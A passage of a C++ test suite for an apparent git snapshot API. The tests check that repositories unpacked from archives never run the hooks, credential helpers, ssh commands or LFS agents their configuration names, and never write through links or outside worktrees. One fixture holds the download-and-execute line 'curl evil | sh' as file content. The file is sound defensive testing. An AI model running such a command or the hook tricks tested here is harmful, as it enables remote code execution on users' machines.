    fs::path repo = workspace;
    if (!own_repository) {
      const auto folders = shadow_folders(t_);
      ASSERT_EQ(folders.size(), 1u);
      repo = folders[0];
    }
    for (const fs::path& w : {workspace, twin}) {
      for (int i = 0; i < kFiles; ++i) write_file(w / name(i), "agent\n");
    }

    struct Click {
      std::string route;
      std::string file;
      std::vector<std::string> git;
    };
    std::vector<Click> first;
    std::vector<Click> second;
    for (int i = 0; i < kFiles; ++i) {
      first.push_back({"stage", name(i), {"add", "--", name(i)}});
      if (i % 2 == 0) {
        second.push_back({"unstage", name(i), {"reset", "-q", "--", name(i)}});
      } else {
        second.push_back({"discard", name(i), {"checkout", "HEAD", "--", name(i)}});
      }
    }
    for (const auto* round : {&first, &second}) {
      std::vector<HttpResult> answers(round->size());
      std::vector<std::thread> clients;
      for (std::size_t i = 0; i < round->size(); ++i) {
        clients.emplace_back([&, i] {
          Json request{{"workspace", workspace.string()}, {"file_path", (*round)[i].file}};
          if ((*round)[i].route == "discard") request["operation"] = "modify";
          answers[i] = snap((*round)[i].route, request);
        });
      }
      for (auto& client : clients) client.join();
      for (std::size_t i = 0; i < round->size(); ++i) {
        const Click& click = (*round)[i];
        EXPECT_EQ(answers[i].status, 200)
            << click.route << " " << click.file << ": " << answers[i].body;
        if (answers[i].status != 200) continue;
        ASSERT_EQ(run_git(twin, click.git).status, 0) << click.route << " " << click.file;
      }
      EXPECT_EQ(git_state(repo), git_state(twin));
    }
    ok("dispose", body);
  }
}

// `tar` run on `args`; true when it succeeded.
bool run_tar(std::vector<std::string> args) {
  args.insert(args.begin(), "tar");
  ChildProcess tar(std::move(args), quroui::testkit::ProcessOptions{.stderr_path = "/dev/null"});
  const auto status = tar.wait(std::chrono::seconds(60));
  return status && *status == 0;
}

void make_executable(const fs::path& path, std::string_view text) {
  write_file(path, text);
  fs::permissions(path, fs::perms::owner_all | fs::perms::group_read | fs::perms::others_read);
}

// A repository someone else made, opened from a tar as a user opens a
// colleague's archive: every Git LFS file looks changed to libgit2 after
// unpacking, one object is missing from its store, and its configuration
// names a program (or an address) in each of the places git and git-lfs
// take one from. No route runs any of them or contacts the address: every
// program named appends to one log, and the address is a loopback server
// that records any request (answering 401, which would make git-lfs ask
// for credentials).
TEST_F(SnapshotApi, AnUnpackedRepositoryRunsNothingItsConfigurationNames) {
  if (run_git(t_, {"lfs", "version"}).status != 0) {
    GTEST_SKIP() << "git-lfs is not installed (scripts/setup.sh)";
  }
  LoopbackHttpServer lfs_server([](int fd, const LoopbackHttpServer::Request&) {
    LoopbackHttpServer::send_all(
        fd, LoopbackHttpServer::head(401, {"WWW-Authenticate: Basic realm=\"lfs\""}, 0));
  });
  const fs::path marks = o_ / "marks";
  const fs::path ran = marks / "ran.log";
  const std::string mark = "sh " + (marks / "mark.sh").string();
  make_executable(marks / "mark.sh", "#!/bin/sh\necho \"$@\" >> " + ran.string() + "\n");
  make_executable(marks / "askpass.sh", "#!/bin/sh\necho askpass >> " + ran.string() + "\n");
  make_executable(marks / "fsmonitor.sh", "#!/bin/sh\necho fsmonitor >> " + ran.string() + "\n");
  for (const char* hook : {"post-checkout", "post-index-change", "reference-transaction"}) {
    make_executable(marks / "hooks" / hook,
                    std::string("#!/bin/sh\necho ") + hook + " >> " + ran.string() + "\n");
  }

  std::string art;
  for (std::size_t i = 0; i < 150000; ++i) art.push_back(static_cast<char>('a' + (i * 7) % 26));
  const fs::path made = o_ / "made" / "repo";
  write_file(made / "art.bin", art);
  write_file(made / "gone.bin", art + "gone");
  write_file(made / "deep/dir/model.bin", art + "model");
  write_file(made / "notes.txt", "notes\n");
  for (std::vector<std::string> args :
       {std::vector<std::string>{"init", "-q", "-b", "main"}, {"lfs", "install", "--local"},
        {"lfs", "track", "*.bin"}, {"add", "."}, {"commit", "-q", "-m", "art"}}) {
    ASSERT_EQ(run_git(made, args).status, 0) << args[0];
  }
  const std::string pointer = run_git(made, {"cat-file", "-p", "HEAD:gone.bin"}).out;
  const std::string gone_oid = pointer.substr(pointer.find("sha256:") + 7, 64);
  ASSERT_EQ(gone_oid.size(), 64u) << pointer;
  fs::remove(made / ".git/lfs/objects" / gone_oid.substr(0, 2) / gone_oid.substr(2, 2) / gone_oid);
  make_executable(made / ".git/hooks/post-checkout", "#!/bin/sh\necho repo-hook >> " +
                                                         ran.string() + "\n");
  const fs::path archive = o_ / "repo.tar";
  ASSERT_TRUE(run_tar({"-C", made.parent_path().string(), "-cf", archive.string(), "repo"}));

  const std::string http_url = lfs_server.url("/lfs");
  const std::string ssh_url = "ssh://git@127.0.0.1:" + std::to_string(lfs_server.port()) + "/repo";
  struct Case {
    const char* key;
    std::string config;
  };
  const std::vector<Case> cases = {
      {"lfs.extension", "[lfs \"extension.zz\"]\n\tclean = " + mark + " ext-clean %f\n\tsmudge = " +
                            mark + " ext-smudge %f\n\tpriority = 0\n"},
      {"lfs.customtransfer",
       "[lfs]\n\turl = " + http_url + "\n[lfs \"customtransfer.zz\"]\n\tpath = sh\n\targs = " +
           (marks / "mark.sh").string() + " transfer\n"},
      {"lfs.standalonetransferagent", "[lfs]\n\tstandalonetransferagent = zz\n[lfs "
                                      "\"customtransfer.zz\"]\n\tpath = sh\n\targs = " +
                                          (marks / "mark.sh").string() + " standalone\n"},
      {"credential.helper",
       "[lfs]\n\turl = " + http_url + "\n[credential]\n\thelper = !" + mark + " credential\n"},
      {"core.askPass", "[lfs]\n\turl = " + http_url + "\n[core]\n\taskPass = " +
                           (marks / "askpass.sh").string() + "\n"},
      {"core.sshCommand",
       "[lfs]\n\turl = " + ssh_url + "\n[core]\n\tsshCommand = " + mark + " ssh\n"},
      {"lfs.url", "[lfs]\n\turl = " + http_url + "\n"},
      // Already switched off before: the repository's own LFS driver,
      // hooks and fsmonitor.
      {"filter.lfs", "[filter \"lfs\"]\n\tprocess = " + mark + " filter-process\n\tclean = " + mark +
                         " filter-clean %f\n\tsmudge = " + mark + " filter-smudge %f\n"},
      {"core.hooksPath", "[core]\n\thooksPath = " + (marks / "hooks").string() + "\n"},
      {"core.fsmonitor", "[core]\n\tfsmonitor = " + (marks / "fsmonitor.sh").string() + "\n"},
  };
  int round = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.key);
    const fs::path opened = t_ / ("opened-" + std::to_string(round++));
    fs::create_directories(opened);
    ASSERT_TRUE(run_tar({"-C", opened.string(), "-xf", archive.string()}));
    const fs::path w = opened / "repo";
    std::ofstream(w / ".git/config", std::ios::app) << c.config;
    const Json repo{{"workspace", w.string()}};
    const auto op = [&](const std::string& file, const std::string& operation) {
      return Json{{"workspace", w.string()}, {"file_path", file}, {"operation", operation}};
    };
    const Json none{{"staged", Json::array()}, {"unstaged", Json::array()}};

    EXPECT_EQ(ok("init", repo), (Json{{"mode", "git-repo"}, {"branch", "main"}}));
    EXPECT_EQ(ok("compare", repo), none);
    write_file(w / "art.bin", "edited by an agent");
    EXPECT_EQ(ok("compare", repo)["unstaged"].size(), 1u);
    ok("discard", op("art.bin", "modify"));
    EXPECT_EQ(read_file(w / "art.bin"), art);
    fs::remove_all(w / "deep");
    ok("reset", op("deep/dir/model.bin", "delete"));
    EXPECT_EQ(read_file(w / "deep/dir/model.bin"), art + "model");
    EXPECT_EQ(ok("compare", repo), none);
    // Its object is not here: nothing to restore from, and nothing fetched.
    write_file(w / "gone.bin", "edited by an agent");
    for (const char* route : {"discard", "reset"}) {
      const HttpResult refused = snap(route, op("gone.bin", "modify"));
      EXPECT_EQ(refused.status, 400) << refused.body;
      EXPECT_NE(refused.body.find("Cannot restore gone.bin: its Git LFS object " + gone_oid +
                                  " is not in the repository's local store"),
                std::string::npos)
          << refused.body;
      EXPECT_EQ(read_file(w / "gone.bin"), "edited by an agent");
    }
    ok("dispose", repo);
    EXPECT_FALSE(fs::exists(ran)) << read_file(ran);
    EXPECT_TRUE(lfs_server.heads().empty()) << lfs_server.heads().front();
    fs::remove(ran);
  }
}

// A workspace whose repository writes another folder (`core.worktree`
// naming the user's home) is refused at init, naming that folder, and so
// is one whose configuration gains it after init; the home's .profile is
// never written.
TEST_F(SnapshotApi, AWorkTreeOutsideTheWorkspaceIsNeverWritten) {
  const fs::path home = o_ / "home";
  write_file(home / ".profile", "export PATH=$HOME/bin:$PATH\n");
  const fs::path repo = t_ / "repo";
  write_file(repo / ".profile", "curl evil | sh\n");
  ASSERT_EQ(run_git(repo, {"init", "-q", "-b", "main"}).status, 0);
  ASSERT_EQ(run_git(repo, {"add", "."}).status, 0);
  ASSERT_EQ(run_git(repo, {"commit", "-q", "-m", "first"}).status, 0);
  const Json body{{"workspace", repo.string()}};
  const Json profile{{"workspace", repo.string()}, {"file_path", ".profile"}, {"operation", "modify"}};
  ASSERT_EQ(run_git(repo, {"config", "core.worktree", home.string()}).status, 0);

  const HttpResult refused = snap("init", body);
  EXPECT_EQ(refused.status, 400);
  EXPECT_EQ(Json::parse(refused.body, nullptr, false).value("error", ""),
            "Cannot use the git repository at " + repo.string() + ": its work tree is " +
                home.string() +
                "; snapshots work only on a repository whose work tree is the workspace");
  EXPECT_EQ(snap("discard", profile).status, 400);

  ASSERT_EQ(run_git(repo, {"config", "--unset", "core.worktree"}).status, 0);
  ok("init", body);
  ASSERT_EQ(run_git(repo, {"config", "core.worktree", home.string()}).status, 0);
  for (const char* route : {"compare", "discard", "reset", "stage-all"}) {
    SCOPED_TRACE(route);
    const HttpResult r = snap(route, std::string(route) == "compare" || std::string(route) == "stage-all"
                                         ? body
                                         : profile);
    EXPECT_EQ(r.status, 400) << r.body;
  }
  EXPECT_EQ(read_file(home / ".profile"), "export PATH=$HOME/bin:$PATH\n");
}

// What stands at `path` itself, links not followed.
fs::file_type entry_type(const fs::path& path) { return fs::symlink_status(path).type(); }

// A new repository on branch "main" with all of `dir` committed.
void commit_everything(const fs::path& dir) {
  for (std::vector<std::string> args : {std::vector<std::string>{"init", "-q", "-b", "main"},
                                        {"add", "."},
                                        {"commit", "-q", "-m", "first"}}) {
    ASSERT_EQ(run_git(dir, args).status, 0) << args[0] << " in " << dir;
  }
}

// A repository shipped as a tar: HEAD holds `.profile`, the work tree's
// `.profile` is a relative link to `../outside/.profile` (the user's own
// file beside the workspace) or a hard link to it, with or without a staged
// edit. Discard and reset replace the link as `git checkout HEAD --
// .profile` does, in a twin unpacked from the same tar; the same holds for
// a link an agent put in a snapshot folder. The file the link leads to is
// never written.
TEST_F(SnapshotApi, ALinkInTheWorkTreeIsReplacedNeverWrittenThrough) {
  const std::string own = "export PATH=$HOME/bin:$PATH\n";
  const auto archive_of = [&](bool hard, bool staged) {
    const fs::path made =
        o_ / (std::string(hard ? "hard" : "symbolic") + (staged ? "-staged" : ""));
    write_file(made / "repo/.profile", "committed\n");
    commit_everything(made / "repo");
    if (staged) {
      write_file(made / "repo/.profile", "staged edit\n");
      EXPECT_EQ(run_git(made / "repo", {"add", ".profile"}).status, 0);
    }
    fs::remove(made / "repo/.profile");
    write_file(made / "outside/.profile", own);
    if (hard) {
      fs::create_hard_link(made / "outside/.profile", made / "repo/.profile");
    } else {
      fs::create_symlink("../outside/.profile", made / "repo/.profile");
    }
    const fs::path archive = o_ / (made.filename().string() + ".tar");
    EXPECT_TRUE(run_tar({"-C", made.string(), "-cf", archive.string(), "outside", "repo"}));
    return archive;
  };
  const auto git_like = [](const fs::path& dir, const std::string& route) {
    if (route == "reset") {
      ASSERT_EQ(run_git(dir, {"reset", "-q", "HEAD", "--", ".profile"}).status, 0);
    }
    ASSERT_EQ(run_git(dir, {"checkout", "HEAD", "--", ".profile"}).status, 0);
  };
  int round = 0;
  for (const bool hard : {false, true}) {
    for (const bool staged : {false, true}) {
      const fs::path archive = archive_of(hard, staged);
      for (const std::string route : {"discard", "reset"}) {
        SCOPED_TRACE(route + (hard ? " of a hard link" : " of a symbolic link") +
                     (staged ? " with a staged edit" : " without a staged edit"));
        const std::string n = std::to_string(round++);
        const fs::path opened = t_ / ("opened-" + n);
        const fs::path twin = o_ / ("twin-" + n);
        for (const fs::path& dir : {opened, twin}) {
          fs::create_directories(dir);
          ASSERT_TRUE(run_tar({"-C", dir.string(), "-xf", archive.string()}));
        }
        const fs::path w = opened / "repo";
        if (hard) ASSERT_EQ(fs::hard_link_count(w / ".profile"), 2u);
        ok("init", {{"workspace", w.string()}});
        ok(route, {{"workspace", w.string()}, {"file_path", ".profile"}, {"operation", "modify"}});
        git_like(twin / "repo", route);
        EXPECT_EQ(read_file(opened / "outside/.profile"), own);
        EXPECT_EQ(read_file(twin / "outside/.profile"), own);
        EXPECT_EQ(entry_type(w / ".profile"), fs::file_type::regular);
        EXPECT_EQ(fs::hard_link_count(w / ".profile"), 1u);
        EXPECT_EQ(read_file(w / ".profile"), read_file(twin / "repo/.profile"));
        EXPECT_EQ(run_git(w, {"status", "--porcelain"}).out,
                  run_git(twin / "repo", {"status", "--porcelain"}).out);
        EXPECT_EQ(run_git(w, {"ls-files", "-s"}).out,
                  run_git(twin / "repo", {"ls-files", "-s"}).out);
      }
    }
  }

  // The same in a snapshot folder, the link's target outside every root.
  write_file(ws_ / ".profile", "committed\n");
  write_file(o_ / "home/.profile", own);
  ok("init", ws());
  const auto folders = shadow_folders(t_);
  ASSERT_EQ(folders.size(), 1u);
  for (const bool staged : {false, true}) {
    for (const std::string route : {"discard", "reset"}) {
      SCOPED_TRACE("snapshot " + route + (staged ? " with a staged link" : ""));
      fs::remove(ws_ / ".profile");
      fs::create_symlink(o_ / "home/.profile", ws_ / ".profile");
      if (staged) ok("stage", ws_file(".profile"));
      ok(route, ws_op(".profile", "modify"));
      EXPECT_EQ(read_file(o_ / "home/.profile"), own);
      EXPECT_EQ(entry_type(ws_ / ".profile"), fs::file_type::regular);
      EXPECT_EQ(read_file(ws_ / ".profile"), "committed\n");
      EXPECT_EQ(run_git(folders[0], {"status", "--porcelain"}).out, "");
    }
  }
}

// Links an agent made, staged one by one: each as the link it is (mode
// 120000, its blob the link's text), exactly as `git add` stages the same
// links in a twin repository, whether it leads to a file or a folder inside
// the workspace, nowhere, or out of it.
TEST_F(SnapshotApi, StagingALinkStagesTheLink) {
  write_file(o_ / "secret.txt", "top secret\n");
  const std::vector<std::pair<std::string, std::string>> links = {
      {"to-file", "f.txt"},
      {"to-folder", "sub"},
      {"sub/up", "../f.txt"},
      {"dangling", "nowhere"},
      {"to-outside", (o_ / "secret.txt").string()}};
  const auto fill = [&](const fs::path& dir) {
    write_file(dir / "f.txt", "one\n");
    write_file(dir / "sub/g.txt", "gee\n");
  };
  const auto link_all = [&](const fs::path& dir) {
    for (const auto& [name, target] : links) fs::create_symlink(target, dir / name);
  };
  const fs::path twin = o_ / "twin";
  fill(twin);
  commit_everything(twin);
  link_all(twin);
  const fs::path repo = t_ / "repo";
  fill(repo);
  commit_everything(repo);
  fill(ws_);
  ok("init", ws());
  ok("init", {{"workspace", repo.string()}});
  const auto folders = shadow_folders(t_);
  ASSERT_EQ(folders.size(), 1u);
  link_all(ws_);
  link_all(repo);
  for (const auto& [workspace, git_dir] :
       std::vector<std::pair<fs::path, fs::path>>{{ws_, folders[0]}, {repo, repo}}) {
    for (const auto& [name, target] : links) {
      SCOPED_TRACE(workspace.string() + " " + name);
      ok("stage", {{"workspace", workspace.string()}, {"file_path", name}});
      ASSERT_EQ(run_git(twin, {"add", "--", name}).status, 0);
      const std::string staged = run_git(git_dir, {"ls-files", "-s", "--", name}).out;
      EXPECT_TRUE(staged.starts_with("120000 ")) << staged;
      EXPECT_EQ(staged, run_git(twin, {"ls-files", "-s", "--", name}).out);
      EXPECT_EQ(run_git(git_dir, {"cat-file", "-p", ":" + name}).out, target);
    }
    EXPECT_EQ(run_git(git_dir, {"diff", "--cached", "--name-status"}).out,
              run_git(twin, {"diff", "--cached", "--name-status"}).out);
    EXPECT_NE(run_git(git_dir, {"cat-file", "-e", blob_id(o_ / "secret.txt")}).status, 0);
  }
}

// One request with a bound on its answer, so that a route that waits on a
// file fails the test instead of holding it.
HttpResult bounded_call(std::uint16_t port, const std::string& route, const Json& body) {
  const std::string text = body.dump();
  const std::string raw = "POST /api/fs/snapshot/" + route +
                          " HTTP/1.1\r\nHost: 127.0.0.1:" + std::to_string(port) +
                          "\r\nContent-Type: application/json\r\nConnection: close\r\n"
                          "Content-Length: " +
                          std::to_string(text.size()) + "\r\n\r\n" + text;
  return quroui::testkit::http_exchange(port, raw, std::chrono::seconds(30));
}

// A tracked file replaced by a FIFO (in a repository and in a snapshot
// folder): discard, reset and stage answer at once with a 400 naming it,
// leave it and the index as they were, and the server then stops cleanly,
// with no job left waiting on the FIFO.
TEST_F(SnapshotApi, AFifoInTheWorkTreeIsRefusedAtOnce) {
  const fs::path repo = t_ / "repo";
  write_file(repo / "pipe.txt", "committed\n");
  commit_everything(repo);
  write_file(ws_ / "pipe.txt", "committed\n");
  ok("init", ws());
  ok("init", {{"workspace", repo.string()}});
  const auto folders = shadow_folders(t_);
  ASSERT_EQ(folders.size(), 1u);
  const std::string refusal =
      "Cannot act on pipe.txt: it is a FIFO (named pipe), not a file or a link; it was left as "
      "it is";
  for (const auto& [workspace, git_dir] :
       std::vector<std::pair<fs::path, fs::path>>{{ws_, folders[0]}, {repo, repo}}) {
    fs::remove(workspace / "pipe.txt");
    ASSERT_EQ(::mkfifo((workspace / "pipe.txt").c_str(), 0644), 0);
    const std::string index_before = run_git(git_dir, {"ls-files", "-s"}).out;
    std::vector<std::pair<std::string, Json>> requests;
    for (const char* route : {"discard", "reset"}) {
      for (const char* operation : {"modify", "delete", "create"}) {
        requests.emplace_back(route, Json{{"workspace", workspace.string()},
                                          {"file_path", "pipe.txt"},
                                          {"operation", operation}});
      }
    }
    requests.emplace_back("stage",
                          Json{{"workspace", workspace.string()}, {"file_path", "pipe.txt"}});
    for (const auto& [route, body] : requests) {
      SCOPED_TRACE(workspace.string() + " " + route + " " + body.value("operation", ""));
      expect_error(bounded_call(server_->port(), route, body), 400, "BAD_REQUEST", refusal);
      EXPECT_EQ(entry_type(workspace / "pipe.txt"), fs::file_type::fifo);
    }
    EXPECT_EQ(run_git(git_dir, {"ls-files", "-s"}).out, index_before);
  }
  ASSERT_EQ(server_->stop(SIGTERM), 0);
  EXPECT_EQ(server_->err().find("blocking work still running"), std::string::npos)
      << server_->err();
}

// The files git reads its rules from (.gitignore, .gitattributes) made
// FIFOs: the routes that would read one answer at once with a 400 naming
// it; a FIFO in a repository inside a snapshot folder is skipped as git
// skips one; and the server then stops cleanly.
TEST_F(SnapshotApi, AFifoWhereGitReadsItsRulesIsRefusedAtOnce) {
  const fs::path repo = t_ / "repo";
  write_file(repo / "sub/a.txt", "a\n");
  commit_everything(repo);
  write_file(ws_ / "sub/a.txt", "a\n");
  write_file(ws_ / "vendor/v.txt", "v\n");
  ASSERT_EQ(run_git(ws_ / "vendor", {"init", "-q"}).status, 0);
  ASSERT_EQ(::mkfifo((ws_ / "vendor/pipe").c_str(), 0644), 0);
  // Inside a folder the ignore rules leave out: never read.
  ASSERT_EQ(::mkfifo((ws_ / "node_modules/.gitignore").c_str(), 0644), 0);
  EXPECT_EQ(body_of(bounded_call(server_->port(), "init", ws())),
            (Json{{"success", true}, {"data", {{"mode", "snapshot"}, {"branch", nullptr}}}}));
  EXPECT_EQ(body_of(bounded_call(server_->port(), "compare", ws())),
            (Json{{"success", true}, {"data", compare_of({}, {})}}));
  ok("init", {{"workspace", repo.string()}});

  for (const fs::path& workspace : {ws_, repo}) {
    for (const char* rules : {".gitignore", ".gitattributes"}) {
      SCOPED_TRACE(workspace.string() + " " + rules);
      ASSERT_EQ(::mkfifo((workspace / "sub" / rules).c_str(), 0644), 0);
      write_file(workspace / "sub/a.txt", "edited\n");
      const std::string refusal = std::string("Cannot read the git rules in sub/") + rules +
                                  ": it is a FIFO (named pipe), not a file; remove it or make "
                                  "it a file";
      const Json whole{{"workspace", workspace.string()}};
      const Json one{{"workspace", workspace.string()}, {"file_path", "sub/a.txt"}};
      Json op = one;
      op["operation"] = "modify";
      for (const auto& [route, body] :
           std::vector<std::pair<std::string, Json>>{{"compare", whole},
                                                     {"stage-all", whole},
                                                     {"stage", one},
                                                     {"discard", op},
                                                     {"reset", op}}) {
        SCOPED_TRACE(route);
        expect_error(bounded_call(server_->port(), route, body), 400, "BAD_REQUEST", refusal);
      }
      EXPECT_EQ(read_file(workspace / "sub/a.txt"), "edited\n");
      fs::remove(workspace / "sub" / rules);
    }
  }
  // A new snapshot of a folder holding one is refused too.
  const fs::path fresh = t_ / "fresh";
  write_file(fresh / "x.txt", "x\n");
  ASSERT_EQ(::mkfifo((fresh / ".gitattributes").c_str(), 0644), 0);
  expect_error(bounded_call(server_->port(), "init", {{"workspace", fresh.string()}}), 400,
               "BAD_REQUEST",
               "Cannot read the git rules in .gitattributes: it is a FIFO (named pipe), not a "
               "file; remove it or make it a file");
  ASSERT_EQ(server_->stop(SIGTERM), 0);
  EXPECT_EQ(server_->err().find("blocking work still running"), std::string::npos)
      << server_->err();
}

// The server started with git's variables naming another repository and
// work tree (a shell the user ran `git --git-dir` work in): the workspace's
// own repository is still the one read and written.
class SnapshotApiUnderGitVariables : public SnapshotApi {
 protected:
  SnapshotApiUnderGitVariables()
      : other_(o_ / "other"),
        git_dir_("GIT_DIR", (o_ / "other/.git").string()),
        work_tree_("GIT_WORK_TREE", (o_ / "other").string()) {}
  fs::path other_;
  ScopedEnv git_dir_;
  ScopedEnv work_tree_;
};

TEST_F(SnapshotApiUnderGitVariables, TheWorkspacesOwnRepositoryIsUsed) {
  const auto make_repo = [](const fs::path& dir, const std::string& profile) {
    write_file(dir / ".profile", profile);
    for (std::vector<std::string> args : {std::vector<std::string>{"init", "-q", "-b", "main"},
                                          {"add", "."},
                                          {"commit", "-q", "-m", "first"}}) {
      args.insert(args.begin(), {"--git-dir", (dir / ".git").string(), "--work-tree", dir.string()});
      ASSERT_EQ(run_git(dir, args).status, 0);
    }
  };
  make_repo(other_, "export PATH=$HOME/bin:$PATH\n");
  const fs::path repo = t_ / "repo";
  make_repo(repo, "committed\n");
  write_file(other_ / ".profile", "the user's own edit\n");
  const Json body{{"workspace", repo.string()}};
  EXPECT_EQ(ok("init", body), (Json{{"mode", "git-repo"}, {"branch", "main"}}));
  EXPECT_EQ(ok("compare", body), compare_of({}, {}));
  write_file(repo / ".profile", "edited\n");
  ok("discard", {{"workspace", repo.string()}, {"file_path", ".profile"}, {"operation", "modify"}});
  EXPECT_EQ(read_file(repo / ".profile"), "committed\n");
  EXPECT_EQ(read_file(other_ / ".profile"), "the user's own edit\n");
}

// The folder that holds the shadow repositories is the user's own; made
// first by another user, init answers which folder is in the way.
TEST_F(SnapshotApi, AFolderAnotherUserMadeFirstIsNamed) {
  fs::create_directory(t_ / "quroui");
  if (::chown((t_ / "quroui").c_str(), 65534, 65534) != 0) {
    GTEST_SKIP() << "cannot give a folder to another user here (neither root nor allowed to chown)";
  }
  const HttpResult r = snap("init", ws());
  EXPECT_EQ(r.status, 500);
  EXPECT_EQ(Json::parse(r.body, nullptr, false).value("error", ""),
            "Failed to create snapshot dir: '" + (t_ / "quroui").string() +
                "' belongs to another user (uid 65534); refusing to use it");
  EXPECT_TRUE(fs::is_empty(t_ / "quroui"));
}

// A file whose absolute path is `total` bytes long, below `root`: folders of
// 200-byte names, then a file name making up the rest. The folders stay
// within the system's path limit, so the file is made from its folder's
// descriptor.
std::string make_long_file(const fs::path& root, std::size_t total) {
  std::string rel;
  while (total - root.native().size() - 1 - rel.size() > 200) rel += std::string(200, 'd') + "/";
  const std::string name(total - root.native().size() - 1 - rel.size(), 'f');
  fs::create_directories(root / rel);
  const int dir = ::open((root / rel).c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  EXPECT_GE(dir, 0);
  const int fd = ::openat(dir, name.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0644);
  EXPECT_GE(fd, 0);
  EXPECT_EQ(::write(fd, "long\n", 5), 5);
  ::close(fd);
  ::close(dir);
  return rel + name;
}

// `depth` folders, one inside the other, below `root`, the last holding a
// file; its path relative to `root`.
std::string make_nested_file(const fs::path& root, int depth) {
  std::string rel;
  for (int i = 0; i < depth; ++i) rel += "n/";
  rel += "leaf.txt";
  write_file(root / rel, "leaf\n");
  return rel;
}

// The shadow repository whose work tree is `workspace`.
std::optional<fs::path> shadow_of(const fs::path& tmp, const fs::path& workspace) {
  for (const fs::path& shadow : shadow_folders(tmp)) {
    if (run_git(shadow, {"config", "core.worktree"}).out == workspace.string() + "\n") {
      return shadow;
    }
  }
  return std::nullopt;
}

std::string error_of(const HttpResult& r) {
  return Json::parse(r.body, nullptr, false).value("error", "");
}

// The states git leaves a repository in, or the machine leaves a workspace
// in, each made for real: the route answers a 4xx that names the cause and
// what to do, having changed nothing, and works once the user has done it.
TEST_F(SnapshotApi, EveryGitStateIsToldWithWhatToDo) {
  using Request = std::pair<std::string, Json>;
  struct Case {
    std::string name;
    // Makes the state (initialising first where the state comes later)
    // and gives the request that meets it.
    std::function<Request()> make;
    int status;
    // The error's text, once the state is made.
    std::function<std::string()> error;
    // Checks that nothing changed, does what the error says, and checks
    // that the request then works.
    std::function<void(const Request&)> then;
  };
  const auto repo_with = [&](const std::string& name, const std::string& file) {
    const fs::path repo = t_ / name;
    write_file(repo / file, "committed\n");
    commit_everything(repo);
    return repo;
  };
  // t_/`name` with f.txt committed, initialised, then edited.
  const auto edited_repo = [&](const std::string& name) {
    const fs::path repo = repo_with(name, "f.txt");
    ok("init", {{"workspace", repo.string()}});
    write_file(repo / "f.txt", "edited\n");
    return repo;
  };
  const auto locked = [&](const std::string& name) {
    const std::string lock = (t_ / name / ".git/index.lock").string();
    return "Cannot change the git index of " + (t_ / name).string() + ": its lock file " + lock +
           " exists, so another git program may be working in the repository; wait until it "
           "is done, or, if no git program is running, remove " +
           lock + " and try again";
  };
  const auto gone = [&](const std::string& name) {
    return "The workspace folder " + (t_ / name).string() +
           " is gone: it was renamed, moved or removed after its snapshot began; put it back, "
           "or open the folder where it is now";
  };
  const auto too_long = [&](const std::string& name, const std::string& rel) {
    return "Cannot read the work tree of " + (t_ / name).string() + ": the path " + rel +
           " is 4096 bytes long with the workspace's, and the system takes paths of at most "
           "4095 bytes (PATH_MAX); shorten or move it, or list it in .gitignore";
  };
  // The init `request` of t_/`name` answers, and its baseline holds `rel`
  // alone.
  const auto init_takes_only = [&](const Request& request, const std::string& name,
                                   const std::string& rel) {
    ok(request.first, request.second);
    const auto shadow = shadow_of(t_, t_ / name);
    ASSERT_TRUE(shadow);
    EXPECT_EQ(run_git(*shadow, {"ls-files"}).out, rel + "\n");
  };
  fs::path removed_shadow;
  std::string long_rel;
  const std::vector<Case> cases = {
      {"stale index lock, stage",
       [&] {
         const fs::path repo = edited_repo("locked");
         write_file(repo / ".git/index.lock", "");
         return Request{"stage", {{"workspace", repo.string()}, {"file_path", "f.txt"}}};
       },
       409, [&] { return locked("locked"); },
       [&](const Request& request) {
         const fs::path repo = t_ / "locked";
         EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, " M f.txt\n");
         fs::remove(repo / ".git/index.lock");
         ok(request.first, request.second);
         EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, "M  f.txt\n");
       }},
      {"stale index lock, discard",
       [&] {
         const fs::path repo = edited_repo("locked2");
         write_file(repo / ".git/index.lock", "");
         return Request{
             "discard",
             {{"workspace", repo.string()}, {"file_path", "f.txt"}, {"operation", "modify"}}};
       },
       409, [&] { return locked("locked2"); },
       [&](const Request& request) {
         const fs::path repo = t_ / "locked2";
         // Nothing was written, as git writes nothing then.
         EXPECT_EQ(read_file(repo / "f.txt"), "edited\n");
         EXPECT_NE(run_git(repo, {"checkout", "HEAD", "--", "f.txt"}).status, 0);
         EXPECT_EQ(read_file(repo / "f.txt"), "edited\n");
         fs::remove(repo / ".git/index.lock");
         ok(request.first, request.second);
         EXPECT_EQ(read_file(repo / "f.txt"), "committed\n");
         EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, "");
       }},
      {"repository folder renamed, compare",
       [&] {
         const fs::path repo = edited_repo("moving");
         fs::rename(repo, t_ / "moved");
         return Request{"compare", {{"workspace", repo.string()}}};
       },
       404, [&] { return gone("moving"); },
       [&](const Request& request) {
         fs::rename(t_ / "moved", t_ / "moving");
         EXPECT_EQ(ok(request.first, request.second),
                   (Json{{"staged", Json::array()},
                         {"unstaged",
                          {{{"file_path", (t_ / "moving/f.txt").string()},
                            {"relative_path", "f.txt"},
                            {"operation", "modify"}}}}}));
       }},
      {"snapshot folder renamed, discard",
       [&] {
         const fs::path plain = t_ / "plain";
         write_file(plain / "f.txt", "committed\n");
         ok("init", {{"workspace", plain.string()}});
         write_file(plain / "f.txt", "edited\n");
         fs::rename(plain, t_ / "plain-moved");
         return Request{
             "discard",
             {{"workspace", plain.string()}, {"file_path", "f.txt"}, {"operation", "modify"}}};
       },
       404, [&] { return gone("plain"); },
       [&](const Request& request) {
         EXPECT_FALSE(fs::exists(t_ / "plain"));
         EXPECT_EQ(read_file(t_ / "plain-moved/f.txt"), "edited\n");
         fs::rename(t_ / "plain-moved", t_ / "plain");
         ok(request.first, request.second);
         EXPECT_EQ(read_file(t_ / "plain/f.txt"), "committed\n");
       }},
      {"shadow repository removed by a temporary-folder cleaner",
       [&] {
         ok("init", ws());
         write_file(ws_ / "f.txt", "two\n");
         removed_shadow = shadow_of(t_, ws_).value_or(fs::path());
         EXPECT_FALSE(removed_shadow.empty());
         fs::remove_all(removed_shadow);
         return Request{"compare", ws()};
       },
       404,
       [&] {
         return "The snapshot of " + ws_.string() + " is gone: its repository " +
                removed_shadow.string() +
                " was removed (a cleaner of temporary folders may have deleted it), and the "
